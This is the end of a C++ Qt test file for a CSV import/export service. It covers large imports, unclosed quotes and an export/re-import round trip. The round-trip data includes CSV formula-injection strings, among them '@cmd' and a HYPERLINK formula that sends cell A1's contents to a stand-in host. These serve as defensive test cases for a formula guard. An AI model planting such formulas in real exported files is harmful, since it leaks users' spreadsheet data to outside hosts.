        const auto closed = QCoro::waitFor(CsvService::instance().importFromFile());
        QCOMPARE(closed.outcome, Outcome::Imported);
        QCOMPARE(closed.references.size(), 100001);
        // The index starts at 0 and the row numbers in the URLs at 1, hence 99999 for 100000.
        QCOMPARE(closed.references.at(99999).url(), u"https://e.example/100000"_s);
        QCOMPARE(closed.references.last().title(), u"never closed"_s);

        // One unterminated quote over the whole file.
        QVERIFY(writeAll(path, "\"" + QByteArray(50'000'000, ',')));
        const auto single = QCoro::waitFor(CsvService::instance().importFromFile());
        QCOMPARE(single.outcome, Outcome::UnclosedQuote);
        QCOMPARE(single.line, 1);
    }

    void exportedLibraryReimports()
    {
        FakePlatform platform;
        QList<Reference> library;
        const QStringList awkward = { u"plain"_s, u"comma, inside"_s, u"\"quoted\""_s, u"two\r\nlines"_s, u"lf\nonly"_s,
            u"cr\ronly"_s, u"Ünïcödé ✦ — …"_s, u"007"_s, u"=1+2"_s, u"=HYPERLINK(\"http://x.example/?\"&A1,\"x\")"_s,
            u"-5"_s, u"@cmd"_s, u"\tTab first"_s, u"'=already marked"_s, u"'apostrophe"_s, QString() };
        for (int i = 0; i < 500; ++i) {
            // Values without surrounding spaces: the import trims them.
            const QString a = awkward.at(i % awkward.size());
            // Dividing by 3 makes this index move more slowly than the one above, so a given
            // description meets changing titles and categories.
            const QString b = awkward.at((i / 3) % awkward.size());
            const QString title = a.isEmpty() ? u"Untitled"_s : u"Title "_s + a;
            // The description and the tags begin with the awkward value itself, which brings the
            // formula guard into play; title and category have a word in front. An empty category
            // would be imported as General, so General is used from the start to keep both sides
            // equal.
            library.append(Reference(i + 1, u"https://site.example/"_s + QString::number(i) + b, title, b,
                a.isEmpty() ? u"General"_s : u"Cat "_s + a, a.isEmpty() ? QString() : a + u", tag"_s, i % 2 == 0));
        }
        const CsvService::FileResult exported = QCoro::waitFor(CsvService::instance().exportToFile(library));
        QVERIFY(exported.ok());
        platform.filePicker->answer = exported.path;
        const auto imported = QCoro::waitFor(CsvService::instance().importFromFile());
        // Ids and creation times are not part of the compared texts, as the CSV has no column for
        // them.
        QCOMPARE(csvFields(importedOrFail(imported)), csvFields(library));
    }
};

// The guiless main sets up a QCoreApplication, enough for the event loop waitFor needs, without a
// display. The moc output is included below because the Q_OBJECT class is defined in this source
// file and not in a header.
QTEST_GUILESS_MAIN(TestCsvService)
#include "tst_csv_service.moc"
